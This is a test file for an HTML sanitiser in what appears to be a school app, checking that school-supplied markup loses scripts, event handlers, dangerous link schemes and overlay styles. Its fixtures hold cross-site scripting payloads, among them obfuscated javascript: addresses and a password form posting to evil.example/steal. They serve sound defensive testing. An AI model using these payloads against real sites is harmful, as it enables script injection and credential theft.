/*
 * Checks what is left of school-written markup after asHtml, which keeps inline styles, and the
 * stricter sanitizeHtml, which drops them. Each result is parsed back into elements, so the
 * assertions look at what a browser would build and not at the exact string. Link handling depends
 * on the build, phone app or browser, so tests choose one before they render. In the phone app the
 * marks asserted here are the ones the shell's click handler in contentLinks.ts reads.
 */
import { describe, expect, it, vi } from 'vitest';
import { configService } from '@/util/services/configService';
import { asHtml, sanitizeHtml } from './html';
import { schoolSiteUrl } from '@/util/services/api';

/**
 * The box is never attached to the document; parsing alone is enough to query elements and
 * attributes.
 */
function render(markup: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = markup;
  return box;
}

/**
 * Link marking asks configService for the build when it runs, so this has to be called before the
 * markup is rendered.
 */
function asPhone(mobile: boolean): void {
  vi.spyOn(configService, 'isMobile').mockReturnValue(mobile);
}

describe('asHtml', () => {
  it.each([false, true])('removes scripts and event handlers, keeps styles (phone app: %s)', (mobile) => {
    asPhone(mobile);
    const box = render(asHtml('<p style="color: red" onclick="steal()">Привет<script>steal()</script><img src="https://s.ru/a.png" onerror="steal()"></p>'));
    expect(box.querySelector('script')).toBeNull();
    expect(box.querySelector('[onclick], [onerror]')).toBeNull();
    expect(box.querySelector('p')?.getAttribute('style')).toBe('color: red');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://s.ru/a.png');
    // An exact match, so the script's body must be gone too and not merely its tag.
    expect(box.textContent).toBe('Привет');
  });

  // The variants matter because URL parsing ignores them: leading spaces are trimmed, case is
  // folded and a tab inside the scheme is dropped, so 'java\tscript:' is still the javascript
  // scheme.
  it.each([
    'javascript:steal()',
    ' JavaScript:steal()',
    'java\tscript:steal()',
    'vbscript:steal()',
    'data:text/html,<script>steal()</script>',
  ])('neutralises the link address %j', (href) => {
    asPhone(false);
    // Built through the DOM and then serialised, so that the address is quoted correctly even
    // where it holds angle brackets.
    const box = document.createElement('div');
    const a = document.createElement('a');
    a.setAttribute('href', href);
    a.textContent = 'ссылка';
    box.append(a);
    const link = render(asHtml(box.innerHTML)).querySelector('a');
    expect(link?.textContent).toBe('ссылка');
    // The text survives and only the href goes, leaving an anchor that leads nowhere.
    expect(link?.hasAttribute('href')).toBe(false);
  });

  // A data address passes only with an image type, so the same scheme appears on both sides:
  // image/png is kept, text/html is not.
  it.each([
    ['https://s.ru/a.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['blob:https://s.ru/1', true],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['javascript:steal()', false],
  ])('loads an image from %j: %s', (src, kept) => {
    asPhone(false);
    const img = render(asHtml(`<img src="${src}">`)).querySelector('img');
    // The fallback to null makes a removed src and a wholly removed img count alike.
    expect(img?.getAttribute('src') ?? null).toBe(kept ? src : null);
  });

  it('in the browser build opens web links in a new window and leaves other links as written', () => {
    asPhone(false);
    const box = render(asHtml('<a href="https://school.ru/page">web</a> <a href="mailto:info@school.ru">mail</a> <a href="tel:+70000000000">tel</a> <a href="#/menu/class/5">class</a>'));
    const [web, mail, tel, inApp] = Array.from(box.querySelectorAll('a'));
    expect(web.getAttribute('href')).toBe('https://school.ru/page');
    expect(web.getAttribute('target')).toBe('_blank');
    expect(web.getAttribute('rel')).toBe('noopener noreferrer');
    for (const link of [mail, tel, inApp]) {
      expect(link.hasAttribute('target')).toBe(false);
      expect(link.hasAttribute('data-open-system')).toBe(false);
    }
    expect(mail.getAttribute('href')).toBe('mailto:info@school.ru');
    expect(inApp.getAttribute('href')).toBe('#/menu/class/5');
  });

  it('in the phone app redirects absolute links to the system browser, whatever the quotes or case', () => {
    asPhone(true);
    const box = render(asHtml(`<a HREF='HTTP://School.ru/A'>web</a> <a href="mailto:info@school.ru">mail</a> <a href="ftp://files.ru/x">ftp</a>`));
    const [web, mail, ftp] = Array.from(box.querySelectorAll('a'));
    // The mark carries the address exactly as written, capitals included, although the attribute
    // name and quotes differed in the source.
    expect(web.getAttribute('data-open-system')).toBe('HTTP://School.ru/A');
    expect(web.getAttribute('target')).toBe('_system');
    expect(ftp.getAttribute('data-open-system')).toBe('ftp://files.ru/x');
    expect(mail.getAttribute('href')).toBe('mailto:info@school.ru');
    expect(mail.hasAttribute('data-open-system')).toBe(false);
    expect(mail.hasAttribute('target')).toBe(false);
  });

  // Expected addresses are derived from the configured site, so the cases hold for any school. The
  // second one joins strings and therefore relies on the site address ending in a slash.
  const site = schoolSiteUrl();
  it.each([
    ['a path from the site root', '/files/policy.txt', `${new URL(site).origin}/files/policy.txt`],
    ['a path of its own', 'files/x.txt', `${site}files/x.txt`],
    ['an address without its scheme', '//example.com/p', `${new URL(site).protocol}//example.com/p`],
  ])('takes %s out of the app, to the school site, in both builds', (_name, href, expected) => {
    for (const phone of [false, true]) {
      asPhone(phone);
      const link = render(asHtml(`<a href="${href}">x</a>`)).querySelector('a');
      // An absent href becomes the empty text, so the comparison below fails with a readable
      // difference.
      const address = link?.getAttribute('href') ?? '';
      expect(address).toBe(expected);
      expect(link?.getAttribute('target')).toBe(phone ? '_system' : '_blank');
      // The click handler opens the mark and not the href, so the two must agree.
      if (phone) expect(link?.getAttribute('data-open-system')).toBe(address);
    }
  });

  it('never keeps a system-browser mark written by the server itself', () => {
    asPhone(true);
    // A tel link gets no mark from the app itself, so any mark found afterwards could only be the
    // server's. It has to go, because the click handler takes its address from that attribute.
    const link = render(asHtml('<a href="tel:123" data-open-system="javascript:steal()">tel</a>')).querySelector('a');
    expect(link?.hasAttribute('data-open-system')).toBe(false);
  });

  it('keeps a new-window target set in the markup, with no access back to the app', () => {
    asPhone(false);
    const link = render(asHtml('<a href="/files/a.pdf" target="_blank">pdf</a>')).querySelector('a');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    ['a sign-in form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Войти</button></form>'],
    ['loose form controls', '<input type="password"><select><option>1</option></select><textarea>x</textarea><button formaction="https://evil.example">ok</button>'],
    ['a style element', '<style>body{display:none}</style>'],
    ['an svg style element', '<svg><style>ion-app{display:none}</style></svg>'],
  ])('drops %s, keeps the text around it', (_case, markup) => {
    asPhone(false);
    // Both functions must drop these, including asHtml, which otherwise lets inline styles
    // through.
    for (const render_ of [asHtml, sanitizeHtml]) {
      const box = render(render_(`<p>до</p>${markup}<p>после</p>`));
      expect(box.querySelector('form, input, button, select, textarea, option, style')).toBeNull();
      // Text between the two paragraphs is allowed, since a dropped button or option may leave its
      // caption behind.
      expect(box.textContent).toMatch(/^до.*после$/);
      // Style rules must not turn into visible text, as they would if the element were unwrapped
      // and its contents kept.
      expect(box.textContent).not.toContain('display');
    }
  });

  // The variable case shows why looking for the word "fixed" in the position value is not enough:
  // var(--p) resolves to it only when the style is applied.
  it.each([
    ['position: fixed; inset: 0; background: white', 'background: white'],
    ['POSITION: Fixed !important; color: red', ''],
    ['position:sticky;top:0', 'top: 0'],
    ['--p: fixed; position: var(--p)', ''],
    ['position: fixed', ''],
  ])('takes fixed or sticky positioning out of the style %j', (style, kept) => {
    asPhone(false);
    const p = render(asHtml(`<p style="${style}">x</p>`)).querySelector('p');
    const left = p?.getAttribute('style') ?? '';
    expect(left).not.toMatch(/position/i);
    // Where the expected remainder is empty this always holds, and the check above, that no
    // position is left, is the one that decides.
    expect(left).toContain(kept);
  });

  it('keeps other positioning and styles as written', () => {
    asPhone(false);
    // An exact comparison: a style without fixed or sticky positioning comes back unchanged.
    expect(render(asHtml('<p style="position: relative; color: red">x</p>')).querySelector('p')?.getAttribute('style')).toBe('position: relative; color: red');
  });

  it.each([null, undefined, ''])('%j gives the empty text', (value) => {
    expect(asHtml(value)).toBe('');
  });
});

describe('sanitizeHtml', () => {
  it('keeps formatting, links and pictures and drops scripts, handlers and styles', () => {
    asPhone(false);
    const box = render(sanitizeHtml('<b style="color:red">Жирный</b><i onmouseover="steal()">курсив</i><style>ion-app{display:none}</style><a href="https://s.ru">s</a><img src="https://s.ru/p.png"><script>steal()</script>'));
    expect(box.querySelector('b')?.textContent).toBe('Жирный');
    // The contrast with asHtml, which leaves a colour on the element.
    expect(box.querySelector('b')?.hasAttribute('style')).toBe(false);
    expect(box.querySelector('i')?.hasAttribute('onmouseover')).toBe(false);
    expect(box.querySelector('style, script')).toBeNull();
    // Link marking applies here as well: in the browser build a web link opens a new window.
    expect(box.querySelector('a')?.getAttribute('target')).toBe('_blank');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://s.ru/p.png');
  });
});
